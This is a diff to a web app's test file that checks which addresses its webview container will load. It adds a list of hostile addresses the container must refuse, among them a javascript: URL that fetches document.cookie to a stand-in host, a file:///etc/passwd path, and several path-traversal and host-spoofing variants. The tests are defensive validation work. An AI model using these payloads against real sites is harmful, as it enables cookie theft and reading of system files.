@@ -2,7 +2,7 @@ import { describe, expect, it } from 'vitest'
 import { openPage, startApp } from '@test/kit'
 import { MEMORY_APP_ORIGIN } from '@/platform/memory'
 import { serviceMap } from '@mock/origin'
-import { maySendSecrets } from '@/common/js/webview'
+import { INSECURE_ADDRESS_TEXT, maySendSecrets, REFUSED_ADDRESS_TEXT, resolveWebPage } from '@/common/js/webview'
 
 const ROUTE = 'pages/privacyPolicy/webviewContainer'
 const LOCAL = '/hybrid/html/aihelper/index.html?info={"a":1}'
@@ -19,7 +19,7 @@ describe('web-page container', () => {
   it('hosts the page and hands a local page the token over the bridge after load, never in the address', async () => {
     const { view } = await host()
     expect(view.src).toBe(LOCAL)
-    expect(view.url).toBe(`${MEMORY_APP_ORIGIN}/src${LOCAL}`)
+    expect(view.url).toBe(new URL(`${MEMORY_APP_ORIGIN}/src${LOCAL}`).href)
     expect(view.posted).toEqual([])
     view.load()
     expect(view.posted).toEqual([{ type: 'hxt:ready' }, { type: 'hxt:session', token: 'tok-123' }])
@@ -139,6 +139,61 @@ describe('web-page container', () => {
     expect(view.posted.at(-1)).toEqual({ type: 'hxt:backPress' })
     await run.started.nav.reLaunch('/pages/login/login')
     expect(view.closed).toBe(true)
+  })
+})
+
+// Addresses a link could hand the container; none of them may run as the app or pass for one of its pages.
+const HOSTILE: [string, string][] = [
+  ['a script address', 'javascript:fetch("https://evil.example/?t="+document.cookie)'],
+  ['a script address in mixed case', 'JaVaScRiPt:alert(1)'],
+  ['a script address behind a blank', ' javascript:alert(1)'],
+  ['a script address behind a tab', '\tjavascript:alert(1)'],
+  ['a script address with a newline in its scheme', 'java\nscript:alert(1)'],
+  ['a data page', 'data:text/html,<script>alert(1)</script>'],
+  ['a blob address', 'blob:http://app.test/1f0c'],
+  ['a file', 'file:///etc/passwd'],
+  ['a scheme-relative address', '//evil.example/a.html'],
+  ['a backslash path', '/\\evil.example/a.html'],
+  ['a relative path', 'evil.html'],
+  ['an app path outside the web pages', '/index.html'],
+  ['a web page path climbing out', '/hybrid/html/../../index.html'],
+  ['a web page path climbing out, encoded', '/hybrid/html/%2e%2e/%2e%2e/index.html'],
+  ['a web page path climbing out by backslash', '/hybrid/html/..\\..\\index.html'],
+  ['an address with a user part', 'https://app.test@evil.example/a.html'],
+  ['a blank address', ''],
+]
+
+describe('which addresses the container shows', () => {
+  it.each(HOSTILE)('refuses %s', (_n, src) => {
+    startApp({ appState: session })
+    expect(resolveWebPage(src, true)).toEqual({ url: '', refused: REFUSED_ADDRESS_TEXT })
+  })
+
+  it.each([
+    ['an app page', LOCAL, true, new URL(`${MEMORY_APP_ORIGIN}/src${LOCAL}`).href],
+    ['a remote https page, scheme in capitals', 'HTTPS://Help.Example.org/a.html?x=1', false, 'https://help.example.org/a.html?x=1'],
+    ['a remote http page in the demo edition', 'http://help.example.org/a.html', true, 'http://help.example.org/a.html'],
+  ])('shows %s', (_n, src, demo, url) => {
+    startApp({ appState: session })
+    expect(resolveWebPage(src, demo)).toEqual({ url })
+  })
+
+  it('refuses a remote http page outside the demo edition', () => {
+    startApp({ appState: session })
+    expect(resolveWebPage('http://help.example.org/a.html', false)).toEqual({ url: '', refused: INSECURE_ADDRESS_TEXT })
+  })
+
+  it.each(HOSTILE.slice(0, 10))('the page says so and loads nothing for %s', async (_n, src) => {
+    const { run, view } = await host(src)
+    expect(view).toBeUndefined()
+    expect(run.$('[data-test=refused]')?.textContent).toBe(REFUSED_ADDRESS_TEXT)
+    expect(run.started.ctx.store.main.appState.token).toBe('tok-123')
+  })
+
+  it('the platform itself will not open a refused address', () => {
+    const { platform: p } = startApp({ appState: session })
+    expect(() => p.webview.open({ src: 'javascript:alert(1)', el: document.createElement('div'), onMessage: () => undefined })).toThrow()
+    expect(p.webviews).toEqual([])
   })
 })
 
